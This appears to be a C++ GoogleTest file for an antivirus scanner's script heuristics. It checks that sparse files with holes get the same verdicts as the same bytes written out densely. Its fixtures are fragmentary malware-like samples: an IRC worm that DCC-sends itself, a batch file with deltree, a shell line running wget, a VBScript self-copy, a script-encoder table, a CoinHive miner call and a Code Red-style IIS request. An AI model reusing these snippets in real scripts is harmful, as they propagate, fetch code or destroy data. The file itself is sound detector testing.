// Sparse files: where the file system tells holes from data, and the text detectors, which pass
// a hole without reading it, judging a sparse file exactly as they judge the same bytes written
// out in full.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <array>
#include <cctype>
#include <cstdint>
#include <string>
#include <utility>
#include <vector>

#include "heuristics_script/irc_script.h"
#include "heuristics_script/script_file.h"
#include "platform/filesys.h"
#include "support/byte_file_reads.h"
#include "support/signame_fixture.h"
#include "test_support.h"

namespace {

using testsupport::HexBytes;
using testsupport::TempDir;
using testsupport::WriteFile;

constexpr std::uint64_t kMiB = 1 << 20;

// Writes each piece at its offset into a file of `size` bytes: all else is hole. Gives whether
// the file system kept a hole.
bool WriteSparse(const std::string& name,
                 const std::vector<std::pair<std::uint64_t, std::string>>& pieces,
                 std::uint64_t size) {
  const int fd = open(name.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
  EXPECT_GE(fd, 0) << name;
  for (const auto& [offset, bytes] : pieces) {
    EXPECT_EQ(pwrite(fd, bytes.data(), bytes.size(), static_cast<off_t>(offset)),
              static_cast<ssize_t>(bytes.size()));
  }
  EXPECT_EQ(ftruncate(fd, static_cast<off_t>(size)), 0);
  const bool holes = lseek(fd, 0, SEEK_HOLE) < static_cast<off_t>(size);
  close(fd);
  return holes;
}

bool Open(OpenedFile& f, const std::string& name) {
  return f.Open(FileLocation{nullptr, name, false});
}

TEST(SparseFile, HolesAreFoundWhereTheyLieAndReadAsZeros) {
  TempDir dir;
  // 4 KiB of data, a hole of 1 MiB, 4 KiB of data, a hole to the end.
  const std::string a(4096, 'a');
  const std::string b(4096, 'b');
  const std::uint64_t second = 4096 + kMiB;
  const std::uint64_t size = second + 4096 + kMiB;
  if (!WriteSparse(dir / "s", {{0, a}, {second, b}}, size)) {
    GTEST_SKIP() << "the temporary folder's file system keeps no holes";
  }
  OpenedFile f;
  ASSERT_TRUE(Open(f, dir / "s"));
  ASSERT_EQ(f.Size(), size);
  struct Case {
    std::uint64_t offset, data, hole;
  };
  for (const Case c : {Case{0, 0, 4096}, Case{100, 100, 4096}, Case{4096, second, 4096},
                       Case{5000, second, 5000}, Case{second, second, second + 4096},
                       Case{second + 4096, size, second + 4096}, Case{size - 1, size, size - 1},
                       Case{size, size, size}, Case{size + 7, size + 7, size + 7}}) {
    EXPECT_EQ(f.DataFrom(c.offset), c.data) << c.offset;
    EXPECT_EQ(f.HoleFrom(c.offset), c.hole) << c.offset;
  }

  // A reader learns of the zeros ahead only where a hole follows the bytes it read ahead.
  ByteFile r;
  r.Attach(f, 4096);
  std::uint8_t byte = 0;
  for (std::size_t i = 0; i < a.size(); ++i) ASSERT_TRUE(r.ReadByte(byte) && byte == 'a') << i;
  EXPECT_EQ(r.ZerosAhead(), kMiB);
  r.SkipZeros(1000);
  EXPECT_EQ(r.ZerosAhead(), kMiB - 1000);
  r.SkipZeros(kMiB - 1000);
  EXPECT_EQ(r.ZerosAhead(), 0u);
  ASSERT_TRUE(r.ReadByte(byte));
  EXPECT_EQ(byte, 'b');
  // Behind the last data, the hole runs to the end; after it nothing is left.
  r.SkipZeros(4095);
  EXPECT_EQ(r.ZerosAhead(), kMiB);
  r.SkipZeros(kMiB);
  EXPECT_TRUE(r.AtEnd());

  // A file without holes: all data, no zeros known ahead, however many it holds.
  WriteFile(dir / "d", a + std::string(200000, '\0') + b);
  OpenedFile d;
  ASSERT_TRUE(Open(d, dir / "d"));
  EXPECT_EQ(d.DataFrom(100000), 100000u);
  EXPECT_EQ(d.HoleFrom(100000), d.Size());
  ByteFile dr;
  dr.Attach(d, 4096);
  for (std::size_t i = 0; i < a.size(); ++i) dr.ReadByte(byte);
  EXPECT_EQ(dr.ZerosAhead(), 0u);
  EXPECT_EQ(testsupport::ReadAll(dr), std::string(200000, '\0') + b);
}

// ---- The detectors on sparse and dense files -------------------------------------------------

// Encoded script: the decoded value of each byte 0x20..0x7F at the positions whose pick is row
// 0, 1 or 2, and the pick of each position 0..63.
const std::array<std::vector<std::uint8_t>, 3> kEncoderRows = {
    HexBytes("2E477A56426A2F26494134325B7672433839704568714F09624423753C7E3E5E"
             "FF774A615D224B6F4E3B4C50672A7D74542B2D2C306E6B66352521644D52633F"
             "7B7829287359337F6D55537C3A5F65465831696C5A48275C3D24793760512036"),
    HexBytes("323021295B38333D583A3565395C5673664E456B6259785E7D4A6D713C603E53"
             "FF422748727531374D5222546A47642D207F2E4C5D7E6C6F797443267625242B"
             "28234134092A443F773B55696163506751494F46687C36706E7A2F5F4B5A2C57"),
    HexBytes("2D755260715E495C627D2936207C7A7F6B63332B68516676316454433C3A3E7E"
             "FF452C2A7427374479592F6F26726A397B3F387767534734785D30235A5B6C48"
             "5570692E4C21244E5009567335614B583B57226D4D2528464A32413D5F4F4265")};
constexpr std::string_view kPicks =
    "0210212112120121012100211201211200121210100210120121002110021012";
const std::string kEncodedHead = "#@~^QQQQQQ==";

// `text` encoded so that it decodes from position `pos` of the encoded text on (line ends stay
// as they are; no character needs an escape).
std::string Encode(const std::string& text, std::uint64_t pos) {
  std::string out;
  for (const char c : text) {
    if (c == '\n') {
      out += c;
    } else {
      const auto& row = kEncoderRows[kPicks[pos % kPicks.size()] - '0'];
      std::size_t b = 0;
      while (b < row.size() && row[b] != static_cast<std::uint8_t>(c)) ++b;
      EXPECT_LT(b, row.size()) << c;
      out += static_cast<char>(0x20 + b);
    }
    ++pos;
  }
  return out;
}

// A script, cut where the hole goes in the middle. The hole at the start goes behind `lead`,
// the bytes that tell the kind of text at the file's start.
struct SparseKind {
  const char* name;
  std::string text;
  std::size_t middle;
  std::string lead = "";
  bool encoded = false;
  // What the keys of the dense file hold with the hole in the middle: the rule that the hole's
  // length touches there.
  std::string middleHolds = "";
};

std::size_t After(const std::string& text, const std::string& what) {
  return text.find(what) + what.size();
}

std::vector<SparseKind> SparseKinds() {
  std::vector<SparseKind> kinds;
  const std::string worm =
      "[script]\r\nn0=on 1:JOIN:#:{\r\nn1=  /dcc send $nick script.ini\r\nn2=}\r\n";
  kinds.push_back({"IRC worm", worm, After(worm, "/dcc send ")});
  // Eleven batch commands raise the score to 11; the line with the hole ends at a multiple of
  // 166 characters, which takes it back to 10 before DELTREE adds 1 and shows it.
  std::string batch = "copy %0 c:\\win.bat\r\n";
  for (int i = 0; i < 11; ++i) batch += "attrib +h x\r\n";
  batch += "rem x\r\ndeltree y\r\n";
  kinds.push_back({"batch file", batch, After(batch, "rem "), "", false, "dt0B"});
  const std::string shell = "#!/bin/sh\nchmod 777 /tmp/x\nwget http://x/y\nexit 0\n";
  kinds.push_back({"shell script", shell, After(shell, "/tmp/x\n")});
  const std::string html =
      "<html>\n<script language=\"VBScript\">\n"
      "Set fso = CreateObject(\"Scripting.FileSystemObject\")\n"
      "fso.CopyFile WScript.ScriptFullName, \"x.vbs\"\n</script>\n";
  kinds.push_back({"HTML page", html, After(html, "\"VBScript\">\n")});
  // Decoded right behind the hole only when the decoder's position moved on by every zero.
  const std::string encoded = "<html>\nset fso = createobject(\"scripting.filesystemobject\")\n";
  kinds.push_back(
      {"encoded script", encoded, After(encoded, "<html>\n"), kEncodedHead, true, "101148"});
  // A FUNCTION line waits through the empty lines of the hole for the line it takes in.
  const std::string functions =
      "Execute Dec(\"x\")\nFunction\n\nDec(a)\nnew CoinHive.Anonymous(\"k\")\n";
  kinds.push_back({"JScript", functions, After(functions, "Function\n"), "", false, "|41|"});
  // The lines of an IIS request are counted, empty ones too.
  const std::string get = "GET /default.ida?NNNN HTTP/1.0\r\n";
  const std::string request = "Content-type: text/xml\r\nContent-length: 3379\r\n";
  kinds.push_back(
      {"IIS request", request, After(request, "xml\r\n"), get, false, "i0001i0001i0001"});
  return kinds;
}

// What the two text detectors make of one file, as the scanner calls them and by name.
std::string Judge(const std::string& name) {
  OpenedFile f;
  EXPECT_TRUE(Open(f, name));
  Text ircName, ircKey, scriptName;
  ScanIrcScript(ircName, f, false);
  ScanIrcScript(ircKey, name, true);
  ScanScriptFile(scriptName, f, name, false, true);
  ByteFile r;
  r.Attach(f);
  const ScriptFindings found = GatherScriptFindings(r, true);
  return ircName.str() + "|" + ircKey.str() + "|" + scriptName.str() + "|" + found.key.str() + "|" +
         std::to_string(found.score) + "|" + found.fallbackName.str();
}

// One test for each kind, so that the kinds, each judging three dense files of 16 MiB, run side
// by side.
class SparseScripts : public sigtest::SigFileTest,
                      public ::testing::WithParamInterface<SparseKind> {};

TEST_P(SparseScripts, HoleAtTheStartMiddleOrEndJudgedAsTheSameBytesWrittenOut) {
  sigtest::WriteShippedSigFiles(Dir());
  const SparseKind& kind = GetParam();
  for (const char* where : {"start", "middle", "end"}) {
    const std::string at(where);
    const std::size_t cut = at == "start" ? 0 : at == "middle" ? kind.middle : kind.text.size();
    const std::string before = kind.text.substr(0, cut);
    const std::string after = kind.text.substr(cut);
    // 16 MiB and a few bytes, so that the line of the hole ends at a multiple of 166.
    const std::size_t lineEnd =
        after.find('\n') == std::string::npos ? after.size() : after.find('\n') + 1;
    const std::uint64_t reach = kind.lead.size() + before.size() + 16 * kMiB + lineEnd;
    const std::uint64_t zeros = 16 * kMiB + (166 - reach % 166) % 166;
    const std::string first = kind.lead + (kind.encoded ? Encode(before, 0) : before);
    const std::string last = kind.encoded ? Encode(after, before.size() + zeros) : after;
    const std::string label = std::string(kind.name) + ", hole at the " + at;

    WriteSparse(PathOf("sparse"), {{0, first}, {first.size() + zeros, last}},
                first.size() + zeros + last.size());
    WriteFile(PathOf("dense"), first + std::string(zeros, '\0') + last);
    const std::string dense = Judge(PathOf("dense"));
    EXPECT_EQ(Judge(PathOf("sparse")), dense) << label;
    // Each file gives the detectors something to tell, or the comparison would say little.
    EXPECT_NE(dense, "|||//|0|") << label;
    if (at == "middle") {
      EXPECT_NE(dense.find(kind.middleHolds), std::string::npos) << label << ": " << dense;
    }
  }
  EXPECT_EQ(console_, "");
}

// The test's name ends in the kind's name without its blanks ("IRCWorm").
INSTANTIATE_TEST_SUITE_P(EachKind, SparseScripts, ::testing::ValuesIn(SparseKinds()),
                         [](const ::testing::TestParamInfo<SparseKind>& info) {
                           std::string name;
                           bool upper = true;
                           for (const char* c = info.param.name; *c != 0; ++c) {
                             if (*c == ' ') {
                               upper = true;
                             } else {
                               name += upper ? static_cast<char>(std::toupper(*c)) : *c;
                               upper = false;
                             }
                           }
                           return name;
                         });

}  // namespace
